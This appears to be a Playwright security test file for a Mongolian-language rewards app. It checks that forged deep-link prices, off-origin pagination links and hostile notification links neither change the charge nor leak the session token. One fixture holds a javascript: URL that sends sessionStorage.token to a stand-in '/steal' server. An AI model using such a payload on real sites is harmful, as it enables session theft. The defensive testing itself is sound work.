import { createServer, type IncomingHttpHeaders } from 'node:http';
import type { AddressInfo } from 'node:net';
import { button, openHomeSignedIn } from './auth-helpers';
import { expect, signInAs, test } from './support/fixtures';
import { eventsInPage, listen } from './support/probe';

// What an address or an answer may not do: name a price the backend then charges, or lead the
// session token to somebody else's server. A second server on this machine stands for that
// somebody and keeps every request that reaches it.

type Heard = { url: string; headers: IncomingHttpHeaders };

const outsider = test.extend<{ other: { origin: string; heard: Heard[] } }>({
  // eslint-disable-next-line no-empty-pattern
  other: async ({}, use) => {
    const heard: Heard[] = [];
    const server = createServer((request, response) => {
      heard.push({ url: request.url ?? '', headers: request.headers });
      response.writeHead(200, {
        'content-type': 'application/json',
        'access-control-allow-origin': '*',
        'access-control-allow-headers': '*',
      });
      response.end(JSON.stringify({ data: [], links: { next: null }, meta: { total: 0 } }));
    });
    await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
    const { port } = server.address() as AddressInfo;
    await use({ origin: `http://127.0.0.1:${port}`, heard });
    await new Promise<void>((done) => server.close(() => done()));
  },
});

outsider(
  'a reward link with its own price shows and charges the draw’s real cost',
  async ({ page, backend, other }) => {
    await signInAs(page, backend, 1);
    const forged = new URLSearchParams({
      cost: '1',
      title: 'Хямдхан утас',
      image: `${other.origin}/prize.png`,
      cover: `${other.origin}/cover.png`,
    });
    await page.goto(`/rewards/101?${forged.toString()}`);
    await expect(page.getByTestId('reward-join')).toContainText('500 (0)');
    await expect(page.getByText('Хямдхан утас')).toHaveCount(0);

    await page.getByTestId('reward-join').click();
    await page.getByLabel('Тоо').fill('5');
    await expect(page.getByTestId('entry-amount')).toHaveText('2,500');
    await button(page, 'ОРОЛЦОХ').click();
    await expect(page.getByText(/Таны T point данснаас 2500 хасагдах болно/)).toBeVisible();
    await button(page, 'Илгээх').click();
    await expect
      .poll(async () => (await backend.requests('api/mobile/reward/participate/101')).length)
      .toBe(1);
    const [sent] = await backend.requests('api/mobile/reward/participate/101');
    expect(sent.body).toEqual({ entry: 5 });
    // The link's pictures were never fetched.
    expect(other.heard).toEqual([]);
  },
);

outsider(
  'a next page link to another origin is asked of the backend, and the token stays home',
  async ({ page, backend, other }) => {
    const token = await backend.tokenFor(1);
    const first = await fetch(`${backend.url}/api/web/airdrop-posts?limit=7`, {
      headers: { 'x-authorization': `Bearer ${token}` },
    });
    const envelope = (await first.json()) as { links: Record<string, unknown> };
    await backend.fail({
      path: 'api/web/airdrop-posts',
      status: 200,
      body: { ...envelope, links: { ...envelope.links, next: `${other.origin}/steal?page=2` } },
      times: 1,
    });
    await openHomeSignedIn(page, backend, 1);
    await page.goto('/airdrops');
    await expect(page.getByTestId('airdrop-card-0')).toBeVisible();
    await page.getByTestId('airdrop-list').hover();
    await expect
      .poll(async () => {
        await page.mouse.wheel(0, 3000);
        return (await backend.requests('steal')).length;
      })
      .toBeGreaterThan(0);
    const [asked] = await backend.requests('steal');
    expect(asked.query).toEqual({ page: '2', limit: '7' });
    expect(other.heard).toEqual([]);
  },
);

/** A message of the notices list with this link. */
const notice = (id: number, link: string) => ({
  id,
  read_at: null,
  created_at: '2027-01-01 10:00:00',
  data: { title: `Мэдэгдэл ${id}`, descr: 'Шинэ мэдээ', image: null, link },
});

outsider(
  'a notice opens a reward only by its id, and a link of any other kind not at all',
  async ({ page, backend, other }) => {
    await listen(page);
    await backend.fail({
      path: 'api/mobile/user-notifications',
      status: 200,
      body: {
        data: [
          notice(1, `javascript:fetch('${other.origin}/steal?'+sessionStorage.token)`),
          notice(2, `http://127.0.0.1:${new URL(other.origin).port}/plain`),
          notice(3, 'varnok://rewards/101?cost=1&title=Хямдхан утас'),
        ],
        links: { first: null, last: null, prev: null, next: null },
        meta: { current_page: 1, from: 1, links: [], path: '', total: 3 },
      },
    });
    await openHomeSignedIn(page, backend, 1);
    await page.getByTestId('home-notifications').click();
    await expect(page.getByTestId('notification-2')).toBeVisible();

    for (const row of ['notification-0', 'notification-1']) {
      await page.getByTestId(row).click();
      await expect(page.getByText('Энэ холбоосыг нээх боломжгүй байна.')).toBeVisible();
    }
    await expect(page).toHaveURL(/\/notifications$/);
    expect(await eventsInPage(page, 'openURL')).toEqual([]);

    // The app's own link: the draw's screen by its id, with the draw's real cost.
    await page.getByTestId('notification-2').click();
    await expect(page).toHaveURL(/\/rewards\/101$/);
    await expect(page.getByTestId('reward-join')).toContainText('500 (0)');
    await expect(page.getByText('Хямдхан утас')).toHaveCount(0);
    expect(other.heard).toEqual([]);
  },
);

test('a push message’s link to a record’s screen with anything but an id opens nothing', async ({
  page,
  backend,
}) => {
  await openHomeSignedIn(page, backend, 1);
  await page.evaluate(() => {
    const push = (window as { __testPush?: { open?: (data: Record<string, string>) => void } })
      .__testPush;
    push?.open?.({ type: 'task', link: 'varnok://task/abc?price=1', body: '' });
  });
  await expect(page.getByText('Энэ холбоосыг нээх боломжгүй байна.')).toBeVisible();
  await expect(page.getByTestId('tab-home')).toBeVisible();
});
